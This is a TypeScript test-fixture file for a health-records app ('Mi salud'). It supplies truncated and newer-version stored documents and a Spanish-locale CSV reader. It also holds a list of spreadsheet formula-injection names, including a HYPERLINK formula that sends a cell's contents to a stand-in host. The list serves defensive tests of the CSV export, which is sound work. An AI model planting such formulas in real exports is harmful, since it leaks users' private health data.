// "Mi salud" records as earlier versions stored them (one document), for the browser tests of
// both adapters: a damaged one, a newer one, and a long history.
import Papa from 'papaparse';

const DAY = 86_400_000;

const REMINDER = {
  id: 'rec1',
  nombre: 'Enalapril 10',
  fecha_ini: '2026-01-01',
  fecha_fin: '2099-12-31',
  pauta: { tipo: 'cada', horas: 12, desde: '09:00' },
};

const reading = (id: string, valor: number, at: number) => ({
  id,
  measure: 'glucosa',
  at,
  horario: 'manana',
  values: { valor },
});

/** One reminder and three readings whole, then a fourth cut off mid-write. */
export function truncatedDocument(now: number): string {
  const text = JSON.stringify({
    reminders: [REMINDER],
    marks: {},
    readings: [
      reading('g1', 91, now - 3 * DAY),
      reading('g2', 92, now - 2 * DAY),
      reading('g3', 93, now - DAY),
      reading('g4', 94, now - 60_000),
    ],
  });
  return text.slice(0, text.lastIndexOf('"values"') + 12);
}

/** What a later version might write: a version number, a new measure, schedule type and notes. */
export function newerDocument(now: number): string {
  return JSON.stringify({
    version: 2,
    reminders: [
      REMINDER,
      { ...REMINDER, id: 'rec2', nombre: 'Vitamina D', pauta: { tipo: 'mensual', dia: 1 } },
    ],
    marks: {},
    readings: [
      { ...reading('g1', 91, now - 3 * DAY), notas: 'después de correr' },
      reading('g2', 92, now - 2 * DAY),
      reading('g3', 93, now - DAY),
      { id: 'o1', measure: 'oxigeno', at: now - DAY, values: { spo2: 97 } },
    ],
  });
}

/** Names a spreadsheet would run as formulas (CWE-1236), and one it must keep as it is. */
export const HOSTILE_NAMES = [
  '=HYPERLINK("http://example.test/?d="&B2,"Ver")',
  '+1+1',
  '-2',
  '@SUM(1+1)',
  'Jarabe; "infantil"',
];

/** The rows of an exported CSV, read as a spreadsheet set to Spanish reads it. */
export function readCsv(text: string): string[][] {
  const parsed = Papa.parse<string[]>(text.replace(/^\ufeff/, ''), {
    delimiter: ';',
    newline: '\r\n',
    skipEmptyLines: true,
  });
  if (parsed.errors.length) throw new Error(JSON.stringify(parsed.errors));
  return parsed.data;
}

export const LONG_HISTORY = 200_000;
